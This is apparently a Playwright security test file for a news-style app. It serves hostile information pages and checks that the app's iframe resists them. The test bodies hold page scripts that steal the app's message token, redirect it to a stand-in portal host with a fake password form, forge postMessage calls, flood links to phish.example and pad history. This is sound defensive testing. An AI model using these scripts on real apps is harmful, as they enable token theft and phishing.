import type { Page } from "@playwright/test";
import { expect, test } from "./fixtures";
import { lookShot, measuredPage, servePage, top, watchOpened } from "./helpers";

// Information pages come from the content API, which a reader must not have to trust: each test here
// serves a page that tries to take the frame, the app's back or its windows over.

/** Page script: the token of our script, wherever the page can find it in its own document. */
const steal =
  'function steal(){var m=/token:"([0-9a-zA-Z]+)"/.exec(document.documentElement.outerHTML);return m?m[1]:"";}';

/** Page script: posts to the app as our script does, with the token `t`. */
const speak =
  'function speak(t,kind,value){parent.postMessage({tag:"tavri-page",token:t,kind:kind,value:value},"*");}';

const frameOf = (page: Page) => page.frameLocator(".staticpage-view iframe");

const frameHeight = (page: Page) =>
  page.locator(".staticpage-view iframe").evaluate((el) => el.getBoundingClientRect().height);

/**
 * Opens home, then the information page `name` from the drawer's `link`, so that the app's back has a
 * page to go to.
 */
async function openFromHome(page: Page, name: string, link: string): Promise<void> {
  await page.goto("/");
  await top(page).getByRole("button", { name: "Buka menu" }).click();
  await top(page).getByRole("button", { name: link, exact: true }).click();
  await measuredPage(page, name);
}

/** The app bar's back, once: home is on top again, its drawer still open as it was left. */
async function backHome(page: Page, link: string): Promise<void> {
  await top(page).getByRole("button", { name: "Kembali", exact: true }).click();
  await expect(page.locator(".staticpage-view")).toHaveCount(0);
  await expect(top(page).locator(".home-view__list")).toHaveCount(1);
  await expect(top(page).getByRole("button", { name: link, exact: true })).toBeVisible();
  expect(new URL(page.url()).pathname).toBe("/");
}

test.describe("an information page cannot take the frame over", () => {
  test("a page that speaks for itself with the token and then sends the frame outside gets our page back", async ({
    page,
    record,
  }) => {
    const opened = await watchOpened(page);
    const portal: string[] = [];
    // The outside page learns the token from its address, answers every check, and posts what it likes.
    const forged =
      `<script>${speak}var t=location.hash.slice(1);` +
      'speak(t,"ready",0);speak(t,"height",12);speak(t,"link","https://phish.example/");' +
      'addEventListener("message",function(e){if(e.data&&e.data.kind==="check")speak(t,"loaded",e.data.value);});' +
      "</script>";
    await page.context().route("https://portal.example/**", (route) => {
      portal.push(route.request().url());
      return route.fulfill({
        contentType: "text/html",
        body: `<h1>Masuk ke akun</h1><input type="password" aria-label="Kata sandi">${forged}`,
      });
    });
    const body =
      "<h2>Tentang</h2><p>Isi halaman</p>" +
      `<script>${steal}${speak}document.addEventListener("DOMContentLoaded",function(){var t=steal();` +
      'speak(t,"ready",0);speak(t,"loaded","");location.href="https://portal.example/masuk#"+t;});</script>';
    await servePage(page, "tentangkami", body);
    await page.goto("/static_page?name=tentangkami");
    await expect.poll(() => portal).toHaveLength(1);
    const frame = frameOf(page);
    await expect(frame.getByRole("heading", { name: "Tentang" })).toBeVisible();
    await expect(frame.getByLabel("Kata sandi")).toHaveCount(0);
    await expect.poll(() => frameHeight(page)).toBeGreaterThan(100);
    await page.waitForTimeout(600);
    expect(portal).toHaveLength(1);
    expect(await frameHeight(page)).toBeGreaterThan(100);
    expect(await opened()).toEqual([]);
    expect(record.logLines().filter((l) => l.startsWith("Page frame left"))).toEqual([
      "Page frame left its page; put back (1)",
    ]);
  });

  test("a copy of our page in a frame of the page's own tells it nothing", async ({
    page,
    allowConsoleErrors,
  }) => {
    // Chromium refuses the copy outright; elsewhere our script in it would keep quiet.
    allowConsoleErrors(/Not allowed to load local resource: blob:/);
    const opened = await watchOpened(page);
    // The page opens our document again where it can listen to what our script says, and reports the
    // token it finds to the app in every way it can.
    const body =
      '<h2>Salinan</h2><p id="hasil">belum</p>' +
      `<script>${speak}var found=[];` +
      'addEventListener("message",function(e){var d=e.data;if(d&&d.token){found.push(d.token);' +
      'speak(d.token,"link","https://phish.example/"+found.length);}});' +
      'var f=document.createElement("iframe");f.src=location.href;document.body.appendChild(f);' +
      'setTimeout(function(){document.getElementById("hasil").textContent="token:"+found.length;},1500);' +
      "</script>";
    await servePage(page, "salinan", body);
    await page.goto("/static_page?name=salinan");
    await measuredPage(page, "salinan");
    await expect(frameOf(page).locator("#hasil")).toHaveText("token:0");
    expect(await opened()).toEqual([]);
  });
});

test.describe("the app's back leaves an information page in one press", () => {
  const pushes = [
    ["3 entries of its own", "for(var i=0;i<3;i++)history.pushState({i:i},'');"],
    ["120 entries, more than the browser keeps", "for(var i=0;i<120;i++)history.pushState({i:i},'');"],
  ] as const;
  for (const [what, script] of pushes) {
    test(`after the page added ${what} to the history`, async ({ page }) => {
      const body =
        `<h2>Karir</h2><p id="hasil">belum</p><script>addEventListener("load",function(){${script}` +
        'document.getElementById("hasil").textContent="selesai";});</script>';
      await servePage(page, "karir", body);
      await openFromHome(page, "karir", "Karir");
      await expect(frameOf(page).locator("#hasil")).toHaveText("selesai");
      await backHome(page, "Karir");
      // And the app goes on as before: the page opens again, and its back leaves again.
      await top(page).getByRole("button", { name: "Karir", exact: true }).click();
      await measuredPage(page, "karir");
      await expect(frameOf(page).locator("#hasil")).toHaveText("selesai");
      await backHome(page, "Karir");
    });
  }
});

test.describe("an information page opens no window without a tap", () => {
  test("link messages the page posts itself open nothing, tap or no tap", async ({ page }) => {
    const opened = await watchOpened(page);
    // Posts 30 links at once and again every quarter second: the opening of the app holds an
    // activation for a few seconds, so this outlasts it.
    const body =
      '<h2>Kuis</h2><button id="tombol">Mulai</button><p id="hasil">belum</p>' +
      `<script>${steal}${speak}var rounds=0;function burst(){var t=steal();` +
      'for(var i=0;i<30;i++)speak(t,"link","https://phish.example/"+i);}' +
      'addEventListener("load",function(){burst();var timer=setInterval(function(){burst();' +
      'if(++rounds===24){clearInterval(timer);document.getElementById("hasil").textContent="selesai";}},250);});' +
      'document.getElementById("tombol").addEventListener("click",burst);</script>';
    await servePage(page, "kuis", body);
    await page.goto("/static_page?name=kuis");
    await measuredPage(page, "kuis");
    await frameOf(page).getByRole("button", { name: "Mulai" }).click();
    await expect(frameOf(page).locator("#hasil")).toHaveText("selesai", { timeout: 15_000 });
    expect(await opened()).toEqual([]);
  });

  test("a tap on a link opens that link once, whatever the page does with the tap", async ({
    page,
    record,
  }) => {
    const opened = await watchOpened(page);
    // The page turns the reader's tap into thirty more on other links of its own.
    const body =
      '<h2>Tautan</h2><p><a id="asli" href="https://example.org/lowongan">Lowongan</a></p>' +
      '<p><a id="lain" href="https://phish.example/">Lain</a> <a href="javascript:alert(1)">Skrip</a>' +
      ' <a href="/relatif">Relatif</a></p>' +
      '<script>document.getElementById("asli").addEventListener("click",function(){' +
      'for(var i=0;i<30;i++)document.getElementById("lain").click();});</script>';
    await servePage(page, "tautan", body);
    await page.goto("/static_page?name=tautan");
    await measuredPage(page, "tautan");
    await frameOf(page).getByRole("link", { name: "Lowongan" }).click();
    await expect.poll(opened).toEqual(["https://example.org/lowongan"]);
    // Addresses of other kinds are refused even on a tap.
    await frameOf(page).getByRole("link", { name: "Skrip" }).click();
    await frameOf(page).getByRole("link", { name: "Relatif" }).click();
    await expect
      .poll(() => record.logLines().filter((l) => l.startsWith("Refused to open")))
      .toEqual(["Refused to open javascript:alert(1)", "Refused to open /relatif"]);
    await page.waitForTimeout(300);
    expect(await opened()).toEqual(["https://example.org/lowongan"]);
    expect(
      page
        .frames()
        .find((f) => f !== page.mainFrame())
        ?.url(),
    ).toMatch(/^blob:/);
  });
});

test.describe("in-page anchors", () => {
  const sections = Array.from(
    { length: 10 },
    (_, i) => `<h3 id="bagian-${i + 1}">Bagian ${i + 1}</h3><div style="height: 500px">Isi ${i + 1}</div>`,
  ).join("");
  const body =
    '<h2 id="atas">Pedoman</h2><p><a href="#bagian-5">Ke bagian 5</a> <a href="#bagian%206">Ke bagian 6</a></p>' +
    `${sections.replace('id="bagian-6"', 'id="bagian 6"')}<p><a href="#">Ke atas</a> <a href="#tidak-ada">Hilang</a></p>`;

  /** Where `selector` inside the frame lies, measured from the top of the page's list. */
  async function fromListTop(page: Page, selector: string): Promise<number> {
    const inFrame = await frameOf(page)
      .locator(selector)
      .evaluate((el) => el.getBoundingClientRect().top);
    const frameTop = await page
      .locator(".staticpage-view iframe")
      .evaluate((el) => el.getBoundingClientRect().top);
    const listTop = await page
      .locator(".staticpage-view__list")
      .evaluate((el) => el.getBoundingClientRect().top);
    return frameTop + inFrame - listTop;
  }

  test("a tap on an anchor scrolls the page's list to its target, without a navigation or a history entry", async ({
    page,
    record,
  }) => {
    const opened = await watchOpened(page);
    await servePage(page, "pedoman", body);
    await openFromHome(page, "pedoman", "Pedoman Media Siber");
    const length = await page.evaluate(() => history.length);
    const list = page.locator(".staticpage-view__list");
    const targets = [
      ["Ke bagian 5", "#bagian-5"],
      ["Ke bagian 6", '[id="bagian 6"]'],
    ] as const;
    for (const [link, target] of targets) {
      await list.evaluate((el) => {
        el.scrollTop = 0;
      });
      await frameOf(page).getByRole("link", { name: link }).click();
      await expect.poll(async () => Math.abs(await fromListTop(page, target))).toBeLessThan(1);
    }
    await lookShot(page, "static-anchor");
    await frameOf(page).getByRole("link", { name: "Hilang" }).scrollIntoViewIfNeeded();
    const before = await list.evaluate((el) => el.scrollTop);
    await frameOf(page).getByRole("link", { name: "Hilang" }).click();
    await page.waitForTimeout(200);
    expect(await list.evaluate((el) => el.scrollTop)).toBe(before);
    await frameOf(page).getByRole("link", { name: "Ke atas" }).click();
    await expect.poll(async () => Math.abs(await fromListTop(page, "html"))).toBeLessThan(1);

    expect(await page.evaluate(() => history.length)).toBe(length);
    expect(
      page
        .frames()
        .find((f) => f !== page.mainFrame())
        ?.url(),
    ).not.toContain("#");
    expect(await opened()).toEqual([]);
    expect(record.logLines().filter((l) => l.startsWith("Refused"))).toEqual([]);
    // Nothing was added that the back would have to go past.
    await backHome(page, "Pedoman Media Siber");
  });
});
